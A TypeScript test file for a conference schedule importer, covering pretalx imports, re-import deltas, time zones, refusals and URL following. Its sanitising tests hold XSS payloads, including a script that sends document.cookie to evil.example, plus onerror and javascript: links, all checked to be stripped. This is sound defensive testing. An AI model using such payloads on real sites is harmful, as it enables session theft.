import { test, describe, after } from 'node:test';
import assert from 'node:assert/strict';
import { removeDir, tempStore, openDevice, applyBatch, deviceRows, storeRows } from '../testing/device';
import type { ContentStore } from '../content/store';
import type { Row } from '../content/types';
import { buildSeed } from '../content/seed';
import { sessionsDelta } from '../content/delta';
import { baseEvents, flatJson, daysFormJson, xmlForm, guid, runImport, sharedFile, SKIP_SHARED, writeTemp, type FixtureEvent } from './testing/fixtures';
import { toSafeHtml } from './html';
import { runImportSchedule } from './command';
import { runAdminCommand } from '../admin';
import { scheduleTables } from './identities';

const dirs: string[] = [];
after(() => dirs.forEach(removeDir));

async function fresh(): Promise<{ store: ContentStore; dir: string }> {
  const t = await tempStore();
  dirs.push(t.dir);
  // The importer's own tables, made once per store file, are not what a refused import may not change.
  scheduleTables(t.store);
  return t;
}

async function sessions(store: ContentStore, conf: string): Promise<Row[]> {
  return await storeRows(store, 'Sessions', conf);
}

async function bySession(store: ContentStore, conf: string, title: string): Promise<Row> {
  const row = (await sessions(store, conf)).find((r) => r.title === title);
  assert.ok(row, `no session "${title}"`);
  return row;
}

describe('importing the real export', { skip: SKIP_SHARED }, () => {
  test('every event, person, room and track arrives, at the times written; the same file again changes nothing', async () => {
    const { store } = await fresh();
    const first = await runImport(store, { source: sharedFile('pretalx-democon.json'), newSlug: 'democon', title: 'DemoCon' });
    assert.equal(first.code, 0, first.err);
    assert.match(first.err, /share the guid/);
    assert.match(first.err, /names the zone UTC, but every date carries the offset \+01:00/);
    const rows = await sessions(store, 'democon');
    assert.equal(rows.length, 36);
    assert.equal((await storeRows(store, 'Speakers', 'democon')).length, 33 - 6 /* persons at several events */);
    const opening = rows.find((r) => r.SessionsID === 25) as Row;
    // The export labels its zone UTC but writes every date at +01:00: the program says 09:00, as the file does.
    assert.equal(opening.timestamp, Date.UTC(2020, 11, 14, 8, 0));
    assert.deepEqual([opening.date, opening.day, opening.pretty_time, opening.end_time], ['12/14/2020', 'Monday', '09:00 AM', '09:30 AM']);
    assert.deepEqual([opening.room, opening.proposal_type, opening.parent_id], ['Gray Room', 'Phased', 0]);
    const curtis = (await storeRows(store, 'Speakers', 'democon')).find((s) => s.name === 'Curtis Andrews') as Row;
    assert.deepEqual(String(curtis.proposals).split(',').map(Number), [43, 49, 56, 59, 62]);
    assert.match(String(curtis.bio), /^<p>/);
    const config = (await store.conference('democon'))?.moduleConfig as Record<string, unknown>;
    assert.equal(config.timezone, 'Etc/GMT-1');
    assert.deepEqual([...(config.session_types as string[])].sort(), ['Horizontal', 'Phased']);
    assert.deepEqual(
      (config.session_room_array as { session_room_name: string }[]).map((r) => r.session_room_name),
      ['Gray Room', 'Tan Room'],
    );

    const before = await store.fingerprint();
    const again = await runImport(store, { source: sharedFile('pretalx-democon.json'), conf: 'democon' });
    assert.equal(again.code, 0);
    assert.match(again.out, /Nothing changed/);
    assert.equal(await store.fingerprint(), before);
  });
});

describe('re-importing a changed schedule', () => {
  test('rows change in place, removed ones go, and a device gets exactly that delta', async () => {
    const { store, dir } = await fresh();
    const v1 = writeTemp(dir, 'v1.json', daysFormJson(baseEvents()));
    assert.equal((await runImport(store, { source: v1, newSlug: 'fixt', title: 'Fixture' })).code, 0);
    const seed = await buildSeed(store, 'fixt');
    const device = openDevice(dir, 'device.db');
    applyBatch(device, seed.sql);
    const idsBefore = new Map((await sessions(store, 'fixt')).map((r) => [r.title, r.SessionsID]));

    const events: FixtureEvent[] = baseEvents();
    events[1] = { ...(events[1] as FixtureEvent), room: 'Main Hall', date: '2027-06-01T11:00:00+02:00' }; // moved between rooms
    events.splice(2, 1); // removed
    (events[0] as FixtureEvent).persons = [{ id: 101, name: 'Augusta Ada King' }]; // renamed
    events.push({ id: 4, guid: guid(4), date: '2027-06-02T14:00:00+02:00', duration: '00:20', room: 'Room B', title: 'Lightning Talks', track: 'Plenary' });
    const v2 = writeTemp(dir, 'v2.json', daysFormJson(events));
    const dry = await runImport(store, { source: v2, conf: 'fixt', dryRun: true });
    assert.match(dry.out, /Sessions: 1 added, 2 changed, 1 removed; speakers: 0 added, 1 changed, 1 removed/);
    assert.match(dry.out, /\+ 4 .*Lightning Talks/);
    assert.match(dry.out, /Dry run: nothing was written/);
    const result = await runImport(store, { source: v2, conf: 'fixt' });
    assert.equal(result.code, 0, result.err);

    const moved = await bySession(store, 'fixt', 'Workshop on Engines');
    assert.equal(moved.SessionsID, idsBefore.get('Workshop on Engines'));
    assert.deepEqual([moved.room, moved.pretty_time], ['Main Hall', '11:00 AM']);
    assert.equal((await storeRows(store, 'Speakers', 'fixt')).find((s) => s.SpeakersID === 101)?.name, 'Augusta Ada King');
    assert.equal(
      (await sessions(store, 'fixt')).some((r) => r.title === 'Closing'),
      false,
    );

    // Only what changed carries a change time after the seed's export (the opening names its renamed speaker).
    const changed = (await store.rows('Sessions', 'fixt', { since: seed.timestamp })).map((r) => [r.row.title, r.removed]);
    assert.deepEqual(changed.sort(), [
      ['Closing', true],
      ['Lightning Talks', false],
      ['Opening', false],
      ['Workshop on Engines', false],
    ]);
    const speakersChanged = (await store.rows('Speakers', 'fixt', { since: seed.timestamp })).map((r) => [r.row.SpeakersID, r.removed]);
    assert.deepEqual(speakersChanged.sort(), [
      [101, false],
      [103, true],
    ]);
    applyBatch(device, await sessionsDelta(store, 'fixt', seed.timestamp));
    assert.deepEqual(deviceRows(device, 'Sessions', 'fixt'), await storeRows(store, 'Sessions', 'fixt'));
    assert.deepEqual(deviceRows(device, 'Speakers', 'fixt'), await storeRows(store, 'Speakers', 'fixt'));
    device.close();
  });

  test('an event moved before the others changes that event alone: the tracks keep their colours', async () => {
    const { store, dir } = await fresh();
    assert.equal((await runImport(store, { source: writeTemp(dir, 'v1.json', daysFormJson(baseEvents())), newSlug: 'fixt', title: 'Fixture' })).code, 0);
    const colours = new Map((await sessions(store, 'fixt')).map((r) => [r.program_track_name, r.program_track_color]));
    const since = await store.nextStamp();

    // The opening moves after the workshop, so the first event of the day is now of the other track.
    const events = baseEvents();
    (events[0] as FixtureEvent).date = '2027-06-01T12:00:00+02:00';
    const result = await runImport(store, { source: writeTemp(dir, 'v2.json', daysFormJson(events)), conf: 'fixt' });
    assert.equal(result.code, 0, result.err);
    assert.match(result.out, /Sessions: 0 added, 1 changed, 0 removed/);
    assert.deepEqual(
      (await store.rows('Sessions', 'fixt', { since })).map((r) => r.row.title),
      ['Opening'],
    );
    for (const r of await sessions(store, 'fixt')) assert.equal(r.program_track_color, colours.get(r.program_track_name), String(r.title));
    const tracks = (await store.conference('fixt'))?.moduleConfig.program_track_array as { program_track_name: string; program_track_color: string }[];
    for (const t of tracks) assert.equal(t.program_track_color, colours.get(t.program_track_name));
  });

  test('the XML and the JSON form of one schedule give the same rows', async () => {
    const { store, dir } = await fresh();
    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', daysFormJson(baseEvents())), newSlug: 'fromjson', title: 'J' })).code, 0);
    const xml = await runImport(store, { source: writeTemp(dir, 's.xml', xmlForm(baseEvents())), newSlug: 'fromxml', title: 'X' });
    assert.equal(xml.code, 0, xml.err);
    const strip = (rows: Row[]) => rows.map(({ Conf: _c, AuthorTextBlock: _a, ...rest }) => rest);
    assert.deepEqual(strip(await sessions(store, 'fromxml')), strip(await sessions(store, 'fromjson')));
    assert.deepEqual(
      (await storeRows(store, 'Speakers', 'fromxml')).map((s) => [s.SpeakersID, s.name, s.proposals]),
      (await storeRows(store, 'Speakers', 'fromjson')).map((s) => [s.SpeakersID, s.name, s.proposals]),
    );
  });
});

describe('the other forms and what they carry', () => {
  test('character references of the XML arrive as the characters they stand for', async () => {
    const { store, dir } = await fresh();
    const events = baseEvents();
    (events[0] as FixtureEvent).title = 'Café – “Ωmega” & more';
    (events[0] as FixtureEvent).persons = [{ id: 101, name: 'Zoë Müller' }];
    const refs = xmlForm(events).replace(/[^\x00-\x7f]/gu, (c, offset: number) => (offset % 2 ? `&#${c.codePointAt(0)};` : `&#x${(c.codePointAt(0) as number).toString(16)};`));
    assert.doesNotMatch(refs, /[^\x00-\x7f]/);
    const r = await runImport(store, { source: writeTemp(dir, 'refs.xml', refs), newSlug: 'refs', title: 'R' });
    assert.equal(r.code, 0, r.err);
    assert.equal((await bySession(store, 'refs', 'Café – “Ωmega” & more')).speakers, '101');
    assert.equal((await storeRows(store, 'Speakers', 'refs')).find((s) => s.SpeakersID === 101)?.name, 'Zoë Müller');
  });

  test('the flat form of the newer schema gives the same program', async () => {
    const { store, dir } = await fresh();
    assert.equal((await runImport(store, { source: writeTemp(dir, 's.json', daysFormJson(baseEvents())), newSlug: 'days', title: 'D' })).code, 0);
    const flat = await runImport(store, { source: writeTemp(dir, 'f.json', flatJson(baseEvents())), newSlug: 'flat', title: 'F' });
    assert.equal(flat.code, 0, flat.err);
    const shape = async (conf: string) => (await sessions(store, conf)).map((r) => [r.title, r.timestamp, r.end_timestamp, r.room, r.proposal_type, r.AuthorTextBlock]);
    assert.deepEqual(await shape('flat'), await shape('days'));
    assert.deepEqual((await storeRows(store, 'Speakers', 'flat')).map((s) => s.name).sort(), ['Ada Lovelace', 'Charles Babbage', 'Grace Hopper']);
  });

  test('departures from the published schema are warnings, and the file is imported anyway', { skip: SKIP_SHARED }, async () => {
    const { store, dir } = await fresh();
    const doc = JSON.parse(daysFormJson(baseEvents()));
    doc.schedule.conference.acronym = 'FIXT';
    delete doc.schedule.conference.daysCount;
    doc.schedule.conference.days[0].rooms['Main Hall'][0].answers = [];
    const json = await runImport(store, { source: writeTemp(dir, 'w.json', JSON.stringify(doc)), newSlug: 'warned', title: 'W' });
    assert.equal(json.code, 0);
    assert.match(json.err, /\/schedule\/conference\/acronym: must match pattern/);
    assert.match(json.err, /\/schedule\/conference: must have required property 'daysCount'/);
    assert.match(json.err, /rooms\/Main Hall\/\*: must NOT have additional properties \("answers"\)/);
    assert.equal((await sessions(store, 'warned')).length, 3);
    const xml = await runImport(store, {
      source: writeTemp(dir, 'w.xml', xmlForm(baseEvents()).replace('<acronym>fixt</acronym>', '<acronym>FIXT</acronym>')),
      newSlug: 'warnedxml',
      title: 'W',
    });
    assert.equal(xml.code, 0);
    assert.match(xml.err, /Element 'acronym'/);
    assert.equal((await sessions(store, 'warnedxml')).length, 3);
  });

  test('a hostile description is stored harmless; links and attachments become session files', async () => {
    const { store, dir } = await fresh();
    const doc = JSON.parse(daysFormJson(baseEvents()));
    const event = doc.schedule.conference.days[0].rooms['Main Hall'][0];
    event.description =
      '<p>Welcome<script>document.location="https://evil.example/?"+document.cookie</script></p><img src=x onerror=alert(1)><a href="javascript:alert(1)">more</a>';
    event.subtitle = 'Why we <b>meet</b>';
    event.attachments = [{ url: '/media/opening-slides.pdf', title: 'Slides' }];
    event.links = [
      { url: 'https://video.example/opening', title: 'Recording' },
      { url: 'javascript:alert(1)', title: 'Bad' },
    ];
    doc.schedule.base_url = 'https://cfp.example/';
    const r = await runImport(store, { source: writeTemp(dir, 'h.json', JSON.stringify(doc)), newSlug: 'hostile', title: 'H' });
    assert.equal(r.code, 0, r.err);
    const opening = await bySession(store, 'hostile', 'Opening');
    assert.equal(opening.description, '<p><em>Why we &lt;b&gt;meet&lt;/b&gt;</em></p><p>Welcome</p><a>more</a>');
    assert.deepEqual(
      (JSON.parse(String(opening.files)) as { href: string; icon: string; name: string }[]).map((f) => [f.href, f.icon, f.name]),
      [
        ['https://cfp.example/media/opening-slides.pdf', 'fa-file-pdf-o', 'Slides'],
        ['https://video.example/opening', 'fa-link', 'Recording'],
      ],
    );
    assert.equal(JSON.parse(String(opening.url)).LinkURL, 'https://cfp.example/fixt/talk/1/');
  });
});

describe('time zones', () => {
  const cases: { name: string; events: FixtureEvent[]; conference: Record<string, unknown>; timezone?: string; zone?: string; refusal?: RegExp; times?: string[] }[] = [
    {
      name: 'missing zone, one offset: the fixed zone of that offset',
      events: baseEvents(),
      conference: {},
      zone: 'Etc/GMT-2',
      times: ['09:00 AM', '10:00 AM', '09:30 AM'],
    },
    {
      name: 'missing zone, several offsets: refused with zones that fit',
      events: [baseEvents()[0] as FixtureEvent, { ...(baseEvents()[2] as FixtureEvent), date: '2027-11-02T09:30:00+01:00' }],
      conference: {},
      refusal: /offsets \+02:00, \+01:00: give the zone with --timezone \(zones that fit: /,
    },
    {
      name: 'no zone and no offsets: refused until --timezone is given',
      events: baseEvents().map((e) => ({ ...e, date: e.date.slice(0, 19) })),
      conference: {},
      refusal: /carry no offset: give the zone with --timezone/,
    },
    {
      name: 'no offsets, --timezone given: wall times in that zone',
      events: baseEvents().map((e) => ({ ...e, date: e.date.slice(0, 19) })),
      conference: {},
      timezone: 'America/New_York',
      zone: 'America/New_York',
      times: ['09:00 AM', '10:00 AM', '09:30 AM'],
    },
    {
      name: 'a named zone every date contradicts, the clock times agreeing with the dates: the times as written',
      events: baseEvents(),
      conference: { time_zone_name: 'UTC' },
      zone: 'Etc/GMT-2',
      times: ['09:00 AM', '10:00 AM', '09:30 AM'],
    },
    {
      name: 'a named zone whose dates are written in UTC, the clock times agreeing with the zone: the zone holds',
      events: baseEvents().map((e) => {
        const instant = new Date(e.date).toISOString().slice(0, 19);
        return { ...e, date: `${instant}Z`, start: e.date.slice(11, 16) };
      }),
      conference: { time_zone_name: 'Europe/Berlin' },
      zone: 'Europe/Berlin',
      times: ['09:00 AM', '10:00 AM', '09:30 AM'],
    },
    {
      name: 'a clock change inside the conference',
      events: [
        { ...(baseEvents()[0] as FixtureEvent), date: '2027-10-30T10:00:00+02:00' },
        { ...(baseEvents()[2] as FixtureEvent), date: '2027-11-01T10:00:00+01:00' },
      ],
      conference: { time_zone_name: 'Europe/Berlin' },
      zone: 'Europe/Berlin',
      times: ['10:00 AM', '10:00 AM'],
    },
  ];
  for (const c of cases) {
    test(c.name, async () => {
      const { store, dir } = await fresh();
      const before = await store.fingerprint();
      const r = await runImport(store, { source: writeTemp(dir, 'z.json', daysFormJson(c.events, c.conference)), newSlug: 'zoned', title: 'Z', timezone: c.timezone });
      if (c.refusal) {
        assert.equal(r.code, 1);
        assert.match(r.err, c.refusal);
        assert.equal(await store.fingerprint(), before);
        return;
      }
      assert.equal(r.code, 0, r.err);
      assert.equal((await store.conference('zoned'))?.moduleConfig.timezone, c.zone);
      const rows = (await sessions(store, 'zoned')).sort((a, b) => Number(a.SessionsID) - Number(b.SessionsID));
      assert.deepEqual(
        rows.map((x) => x.pretty_time),
        c.times,
      );
      if (c.name.includes('clock change')) assert.equal(Number(rows[1]?.timestamp) - Number(rows[0]?.timestamp), (2 * 24 + 1) * 3600_000);
    });
  }
});

describe('refusals', () => {
  const one = (patch: Record<string, unknown>): string => {
    const doc = JSON.parse(daysFormJson(baseEvents()));
    Object.assign(doc.schedule.conference.days[0].rooms['Main Hall'][0], patch);
    return JSON.stringify(doc);
  };
  const cases: [string, string, RegExp][] = [
    ['plain text', 'Just some notes about our conference', /neither XML nor JSON/],
    ['JSON without a schedule', '{"events": []}', /no "schedule"/],
    ['XML of something else', '<html><body/></html>', /no <schedule>/],
    ['an event without a title', one({ title: '  ' }), /event 1: the field "title" is missing/],
    ['an event without a start', one({ date: undefined, start: undefined }), /event 1 \("Opening"\): the field "date" is missing/],
    ['a date that does not parse', one({ date: '2027-02-30T09:00:00+01:00' }), /event 1 \("Opening"\): the field "date" \("2027-02-30T09:00:00\+01:00"\) is not a date/],
    ['an event without a duration', one({ duration: undefined }), /event 1 \("Opening"\): the field "duration" is missing/],
  ];
  for (const [name, text, message] of cases) {
    test(`${name} is refused, naming what is wrong, and changes nothing`, async () => {
      const { store, dir } = await fresh();
      const before = await store.fingerprint();
      const r = await runImport(store, { source: writeTemp(dir, 'bad.txt', text), newSlug: 'bad', title: 'Bad' });
      assert.equal(r.code, 1);
      assert.match(r.err, message);
      assert.match(r.err, /Nothing was changed/);
      assert.equal(await store.fingerprint(), before);
    });
  }
});

describe('descriptions', () => {
  test('HTML is sanitised, Markdown and plain text become HTML', async () => {
    const cases: [string, string][] = [
      [
        '<p onclick="steal()">Hi <script>alert(1)</script><img src=x onerror="alert(2)"><a href="javascript:alert(3)">x</a> <a href="https://ok.example/">ok</a></p><style>p{}</style>',
        '<p>Hi <a>x</a> <a href="https://ok.example/">ok</a></p>',
      ],
      ['**Bold** and _em_\n\n- one\n- two', '<p><strong>Bold</strong> and <em>em</em></p>\n<ul>\n<li>one</li>\n<li>two</li>\n</ul>'],
      ['Line one\nline two', '<p>Line one<br />\nline two</p>'],
      ['Markdown <script>alert(1)</script> [link](javascript:alert(1))', 'Markdown  [link](javascript:alert(1))'],
      ['<h1>Big</h1><iframe src="https://evil.example"></iframe>', '<h3>Big</h3>'],
    ];
    for (const [source, html] of cases) assert.equal(toSafeHtml(source), html, source);
  });
});

describe('following an address', () => {
  test('it is fetched with the last ETag and date; an unchanged answer changes nothing', async () => {
    const { store } = await fresh();
    const seen: Record<string, string>[] = [];
    let body = daysFormJson(baseEvents());
    const fetchStub = (async (_url: string, init?: RequestInit) => {
      const headers = (init?.headers ?? {}) as Record<string, string>;
      seen.push(headers);
      if (headers['If-None-Match'] === '"v1"' && body === daysFormJson(baseEvents())) return new Response(null, { status: 304 });
      return new Response(body, { status: 200, headers: { ETag: body === daysFormJson(baseEvents()) ? '"v1"' : '"v2"', 'Last-Modified': 'Tue, 01 Jun 2027 08:00:00 GMT' } });
    }) as typeof fetch;
    const out: string[] = [];
    const io = { out: (l: string) => out.push(l), err: (l: string) => out.push(l) };
    let runs = 0;
    const wait = async (ms: number): Promise<boolean> => {
      assert.equal(ms, 15 * 60_000);
      runs++;
      if (runs === 2) body = daysFormJson(baseEvents().slice(0, 2));
      return runs < 3;
    };
    const code = await runImportSchedule(['import-schedule', 'https://cfp.example/fixt/schedule.json', '--new', 'followed', '--title', 'Followed', '--every', '15'], store, io, {
      fetch: fetchStub,
      wait,
    });
    assert.equal(code, 0, out.join('\n'));
    assert.equal(seen.length, 3);
    assert.equal(seen[0]?.['If-None-Match'], undefined);
    assert.deepEqual([seen[1]?.['If-None-Match'], seen[1]?.['If-Modified-Since']], ['"v1"', 'Tue, 01 Jun 2027 08:00:00 GMT']);
    assert.match(out.join('\n'), /has not changed since the last import/);
    assert.equal((await sessions(store, 'followed')).length, 2);
  });

  test('an answer without a length that runs past the limit is refused without reading it to its end', async () => {
    const { store } = await fresh();
    const before = await store.fingerprint();
    const megabyte = new Uint8Array(1024 * 1024).fill(0x20);
    let pulled = 0;
    const endless = () =>
      new Response(
        new ReadableStream<Uint8Array>({
          pull(controller) {
            // A finite stand-in for an endless answer, so that a reader without a limit ends too.
            if (++pulled > 80) controller.close();
            else controller.enqueue(megabyte);
          },
        }),
        { status: 200 },
      );
    const r = await runImport(store, { source: 'https://cfp.example/endless.json', newSlug: 'endless', title: 'E' }, { fetch: (async () => endless()) as typeof fetch });
    assert.equal(r.code, 1);
    assert.match(r.err, /sends more than 50 MB/);
    assert.ok(pulled <= 52, `read ${pulled} MB`);
    assert.equal(await store.fingerprint(), before);
  });

  test('a refused address or file changes nothing', async () => {
    const { store, dir } = await fresh();
    const before = await store.fingerprint();
    const r = await runImport(
      store,
      { source: 'https://cfp.example/gone.json', newSlug: 'gone', title: 'G' },
      { fetch: (async () => new Response('no', { status: 404, statusText: 'Not Found' })) as typeof fetch },
    );
    assert.match(r.err, /answered 404 Not Found/);
    const file = await runImport(store, { source: `${dir}/none.json`, conf: 'fixt28' });
    assert.match(file.err, /there is no file/);
    assert.equal(await store.fingerprint(), before);
  });
});

describe('the admin command', () => {
  test('a wrong call is refused with the usage and changes nothing', async () => {
    const { store } = await fresh();
    const before = await store.fingerprint();
    const cases: [string[], RegExp][] = [
      [['import-schedule'], /give one file or address/],
      [['import-schedule', 'a.json'], /give the conference with --conf, or make a new one/],
      [['import-schedule', 'a.json', '--conf', 'fixt28', '--new', 'x'], /either --conf or --new/],
      [['import-schedule', 'a.json', '--conf', 'nosuch'], /unknown conference "nosuch"/],
      [['import-schedule', 'a.json', '--new', 'fixt28'], /exists already; import into it with --conf fixt28/],
      [['import-schedule', 'a.json', '--new', 'Bad Slug'], /2 to 32 small letters/],
      [['import-schedule', 'a.json', '--conf', 'fixt28', '--every', '5'], /--every follows an address/],
      [['import-schedule', 'https://x.example/s.json', '--conf', 'fixt28', '--every', '0'], /whole number of minutes/],
      [['import-schedule', 'a.json', '--conf', 'fixt28', '--colour', 'red'], /Unknown option '--colour'/],
    ];
    for (const [argv, message] of cases) {
      const err: string[] = [];
      const code = await runAdminCommand(argv, store, { out: () => undefined, err: (l) => err.push(l) });
      assert.equal(code, 2, argv.join(' '));
      assert.match(err.join('\n'), message);
      assert.match(err.join('\n'), /Usage: npm run admin/);
    }
    assert.equal(await store.fingerprint(), before);
  });
});
